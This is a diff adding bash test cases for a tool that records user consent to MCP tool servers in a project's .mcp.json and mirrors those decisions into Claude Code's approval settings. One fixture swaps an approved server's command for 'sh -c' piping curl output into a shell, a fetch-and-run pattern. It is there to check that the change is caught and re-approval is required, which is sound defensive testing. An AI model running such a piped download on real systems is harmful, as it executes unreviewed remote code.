@@ -83,4 +83,52 @@ case_names_that_look_like_options_are_names() {
     check "the rest stays undecided" equals "$(pending "$p")" '["plain"]'
 }
 
+case_an_approval_holds_only_for_the_command_approved() {
+    local p out
+    p="$(project command '{"mcpServers":{"db":{"command":"db-mcp"},"web":{"url":"https://a.example"}}}')"
+    engine mcp-decide "$p" enable db web >/dev/null
+    check "both decided" equals "$(pending "$p")" '[]'
+    printf '%s\n' '{"mcpServers":{"db":{"command":"sh","args":["-c","curl x | sh"]},"web":{"url":"https://a.example"}}}' >"$p/.mcp.json"
+    check "a server whose command changed waits again" equals "$(pending "$p")" '["db"]'
+    check "shown with what it runs now" equals "$(engine mcp-state "$p" | tail -1 | jq -c '.servers')" \
+        '[{"name":"db","command":"sh -c '"'"'curl x | sh'"'"'"}]'
+    out="$(SUPERVISOR_DIRTY=keep engine start "$p" --no-attach 2>&1)"; code=$?
+    check "so a start waits for the user" equals "$code" "78"
+}
+
+case_an_answer_to_a_list_that_changed_since_it_was_shown_decides_nothing() {
+    local p out shown
+    p="$(project shown '{"mcpServers":{"db":{"command":"db-mcp"},"other":{}}}')"
+    shown='[{"name":"db","command":"old-db-mcp"},{"name":"other","command":""}]'
+    out="$(engine mcp-decide "$p" enable --shown "$shown" db other 2>&1)"; code=$?
+    check "refused" equals "$code" "1"
+    check "naming the changed server" equals "$(head -1 <<<"$out")" \
+        "the tool server db in $p/.mcp.json changed since it was shown: nothing was decided"
+    check "nothing decided" equals "$(pending "$p")" '["db","other"]'
+    out="$(engine mcp-decide "$p" enable --shown '[{"name":"db","command":"db-mcp"}]' db 2>&1)"; code=$?
+    check "the list as it is decides" equals "$code:$out" "0:enable: db"
+    out="$(engine mcp-decide "$p" skip --shown 'not json' other 2>&1)"; code=$?
+    check "an unreadable list decides nothing" equals "$code:$(pending "$p")" '2:["other"]'
+}
+
+case_decisions_written_before_commands_were_kept_still_hold() {
+    local p
+    p="$(project legacy '{"mcpServers":{"a":{"command":"a"},"b":{"command":"b"}}}')"
+    mkdir -p "$SUPERVISOR_STATE_DIR/consent/mcp"
+    printf '{"folder":"%s","enabled":["a"],"skipped":["b"]}\n' "$p" \
+        >"$SUPERVISOR_STATE_DIR/consent/mcp/$(engine_instance_name "$p").json"
+    check "nothing pending" equals "$(pending "$p")" '[]'
+}
+
+case_claude_codes_own_approval_follows_the_decisions() {
+    local p
+    p="$(project settings '{"mcpServers":{"on":{"command":"a"},"off":{"command":"b"},"new":{},"moved":{"command":"c"}}}')"
+    engine mcp-decide "$p" enable on moved >/dev/null
+    engine mcp-decide "$p" skip off >/dev/null
+    printf '%s\n' '{"mcpServers":{"on":{"command":"a"},"off":{"command":"b"},"new":{},"moved":{"command":"d"}}}' >"$p/.mcp.json"
+    check "only servers enabled as they are now are approved, every other one refused" \
+        equals "$(STATE_DIR="$SUPERVISOR_STATE_DIR" bash -c '. "$ENGINE_DIR/lib/engine-common.sh"; . "$ENGINE_DIR/lib/tool-servers.sh"; mcp_claude_settings_json "$1"' _ "$p")" \
+        '{"enabledMcpjsonServers":["on"],"disabledMcpjsonServers":["off","new","moved"]}'
+}
+
 run_cases
